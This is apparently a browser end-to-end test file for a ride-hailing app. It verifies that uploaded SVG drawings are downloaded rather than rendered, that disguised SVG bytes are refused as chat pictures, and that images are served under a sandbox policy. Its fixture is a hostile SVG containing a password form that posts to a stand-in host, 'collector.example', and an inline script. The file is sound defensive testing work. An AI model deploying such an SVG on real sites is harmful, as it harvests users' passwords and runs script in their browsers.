// Stored files opened directly in a real browser, on the app's own origin: a rider document that is
// a drawing carrying a password form is downloaded, never drawn; a chat picture opens as a picture
// with no form and no script; a drawing never becomes a chat picture.
import { beforeAll, describe, expect, test } from 'vitest';
import type { ScriptedPassenger, ScriptedRider } from '../backend/testing/scriptedUsers';
import { PNG } from './fixtures/chat';
import { setUpStand } from './fixtures/stand';

/**
 * The form sits inside foreignObject under the XHTML namespace, so a browser that renders this SVG
 * as a document builds a real, fillable password form and runs the script. Both tests send these
 * same bytes, once honestly typed as SVG and once labelled as PNG.
 */
const DRAWING =
  '<svg xmlns="http://www.w3.org/2000/svg" width="300" height="200"><foreignObject width="300" height="200">' +
  '<form xmlns="http://www.w3.org/1999/xhtml" action="https://collector.example/"><input name="password" type="password"/></form>' +
  '</foreignObject><script>document.title = "ran"</script></svg>';

const stand = setUpStand({ admin: true });
let passenger: ScriptedPassenger;
let rider: ScriptedRider;

beforeAll(async () => {
  [passenger, rider] = await Promise.all([stand.passenger({ name: 'Stored Files' }), stand.rider({ name: 'Stored Rider', homeBarangay: 'Poblacion' })]);
}, 120_000);

describe('stored files in the browser', () => {
  test('a drawing stored as a rider document downloads instead of drawing its form', async () => {
    const path = `attachments/${rider.id}/1767225600000-form.svg`;
    // The Blob's type stores the file as image/svg+xml, a type browsers draw by default. The path
    // is fixed for a given rider, so upsert lets the upload replace an object already there.
    const up = await stand.admin.storage.from('riders').upload(path, new Blob([DRAWING], { type: 'image/svg+xml' }), { upsert: true });
    expect(up.error).toBeNull();
    const signed = await stand.admin.storage.from('riders').createSignedUrl(path, 600);
    const context = await stand.browser.newContext({ acceptDownloads: true });
    const page = await context.newPage();
    try {
      // The wait starts before the navigation, because the download event can fire while goto is
      // still pending and would be missed by a later listener.
      const download = page.waitForEvent('download');
      await page.goto(signed.data!.signedUrl).catch(() => undefined); // a download ends the navigation
      expect((await download).suggestedFilename()).toBe('1767225600000-form.svg');
      // The navigation ended in a download, so the page still holds its blank starting document; a
      // count above zero would mean the drawing had been rendered.
      expect(await page.evaluate(() => document.querySelectorAll('form, input').length)).toBe(0);
    } finally {
      await context.close();
    }
  });

  test('a chat picture opens as a picture, and a drawing is no chat picture', async () => {
    await rider.goOnline({ lat: 14.7146, lng: 121.9381, place: 'Poblacion' });
    const bookingId = await passenger.requestRide({ riderId: rider.id, pickupLocation: 'Poblacion', dropoffLocation: 'Kalubakis' });
    await rider.acceptBooking(bookingId);
    const presign = (filename: string, contentType: string) => passenger.client.functions.invoke('r2-presign', { body: { filename, contentType } });
    // invoke reports a refusal in its error field instead of throwing, hence the check for a
    // non-null error.
    expect((await presign(`chats/${bookingId}/1767225600000-drawing.svg`, 'image/svg+xml')).error).not.toBeNull();
    const up = await presign(`chats/${bookingId}/1767225600000-gate.png`, 'image/png');
    expect(up.error).toBeNull();
    // The header claims PNG while the body is the SVG text, so a 415 here shows that the upload
    // looks at the bytes and not only at the declared type. The next PUT goes to the same URL with
    // a real PNG, so a refused body must not use the URL up.
    const disguised = await fetch(up.data.uploadUrl, { method: 'PUT', headers: { 'content-type': 'image/png' }, body: DRAWING });
    expect(disguised.status).toBe(415);
    expect((await fetch(up.data.uploadUrl, { method: 'PUT', headers: { 'content-type': 'image/png' }, body: PNG })).status).toBe(200);

    const context = await stand.browser.newContext();
    const page = await context.newPage();
    try {
      const answer = await page.goto(up.data.publicUrl);
      // The pattern is anchored at the end, so sandbox has to be the last word of the policy with
      // no permissions after it: "sandbox allow-scripts" would fail.
      expect(answer?.headers()['content-security-policy']).toMatch(/sandbox$/);
      // A browser showing a bare image wraps it in a small document with one img element. Without
      // an image the width falls back to 0 and fails against the expected 2.
      const shown = await page.evaluate(() => ({ forms: document.querySelectorAll('form, input').length, width: document.images[0]?.naturalWidth ?? 0 }));
      expect(shown).toEqual({ forms: 0, width: 2 });
    } finally {
      await context.close();
      // Cleanup sits in finally, so a failed expectation does not leave the booking open or the
      // rider online.
      await passenger.client.from('bookings').update({ status: 'Cancelled', cancel_reason: 'Changed my mind [No Penalty]' }).eq('id', bookingId);
      await rider.goOffline();
    }
  });
});
